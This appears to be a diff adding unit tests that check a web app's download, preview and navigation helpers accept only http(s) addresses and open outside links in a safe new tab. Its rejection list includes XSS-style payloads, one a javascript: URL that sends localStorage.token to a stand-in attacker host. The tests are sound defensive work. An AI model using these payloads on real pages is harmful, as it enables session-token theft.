@@ -72,3 +72,79 @@ describe('the WeChat browser’s payment', () => {
     expect(invoke).toHaveBeenCalledWith('getBrandWCPayRequest', { paySign: 'x' }, expect.any(Function))
   })
 })
+
+describe('addresses the browser services hand to the page', () => {
+  type Door = [string, (p: ReturnType<typeof createWebPlatform>, url: string) => Promise<void>]
+  const doors: Door[] = [
+    ['file.download', (p, url) => p.file.download(url, 'a.pdf')],
+    ['image.saveToAlbum', (p, url) => p.image.saveToAlbum(url)],
+    ['image.preview', (p, url) => p.image.preview(['/static/a.png', url], 1)],
+    ['file.open', (p, url) => p.file.open(url)],
+    ['browser.open', (p, url) => p.browser.open(url)],
+  ]
+  const refused = [
+    "javascript:fetch('https://evil.example/c?t='+localStorage.token)",
+    ' JaVa\tScRiPt:alert(1)',
+    'data:text/html,<script>alert(1)</script>',
+    'data:image/png;base64,iVBORw0KGgo=',
+    'vbscript:msgbox(1)',
+    'blob:https://evil.example/5d1c',
+    'https://user:pw@evil.example/a.png',
+    42 as unknown as string,
+  ]
+
+  function watch() {
+    const clicked: HTMLAnchorElement[] = []
+    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
+      clicked.push(this)
+    })
+    const tab = { opener: window as unknown, location: { replace: vi.fn() } }
+    const open = vi.spyOn(window, 'open').mockImplementation(() => tab as unknown as Window)
+    return { clicked, open, tab }
+  }
+
+  it.each(doors.flatMap(([name, use]) => refused.map((url) => [name, url, use] as const)))(
+    '%s refuses %j',
+    async (_name, url, use) => {
+      const { clicked, open } = watch()
+      await expect(use(createWebPlatform(), url)).rejects.toThrow(/only http\(s\) addresses/)
+      expect(clicked).toEqual([])
+      expect(open).not.toHaveBeenCalled()
+    },
+  )
+
+  it.each(doors)(
+    '%s opens an outside address in a new tab, never in place of the app',
+    async (_name, use) => {
+      const { clicked, open, tab } = watch()
+      await use(createWebPlatform(), 'https://cdn.example.com/files/a.png')
+      expect(clicked).toEqual([])
+      expect(open).toHaveBeenCalledWith('', '_blank')
+      expect(tab.opener).toBeNull()
+      expect(tab.location.replace).toHaveBeenCalledWith('https://cdn.example.com/files/a.png')
+    },
+  )
+
+  it('downloads a file or a picture of this site where the user is', async () => {
+    const { clicked, open } = watch()
+    const web = createWebPlatform()
+    await web.file.download('/static/guide.pdf', '指南.pdf')
+    await web.image.saveToAlbum(`${window.location.origin}/static/tea.jpg`)
+    expect(open).not.toHaveBeenCalled()
+    expect(clicked.map((a) => [a.href, a.download])).toEqual([
+      [`${window.location.origin}/static/guide.pdf`, '指南.pdf'],
+      [`${window.location.origin}/static/tea.jpg`, 'tea.jpg'],
+    ])
+  })
+
+  it('reports a new tab the browser blocked', async () => {
+    watch().open.mockImplementation(() => null)
+    await expect(createWebPlatform().browser.open('https://example.com/')).rejects.toThrow(/blocked/)
+  })
+
+  it.each(refused)('leaves the page only for a web address, not %j', (url) => {
+    const assign = vi.spyOn(window.location, 'assign').mockImplementation(() => undefined)
+    expect(() => createWebPlatform().navigateAway(url)).toThrow(/only http\(s\) addresses/)
+    expect(assign).not.toHaveBeenCalled()
+  })
+})
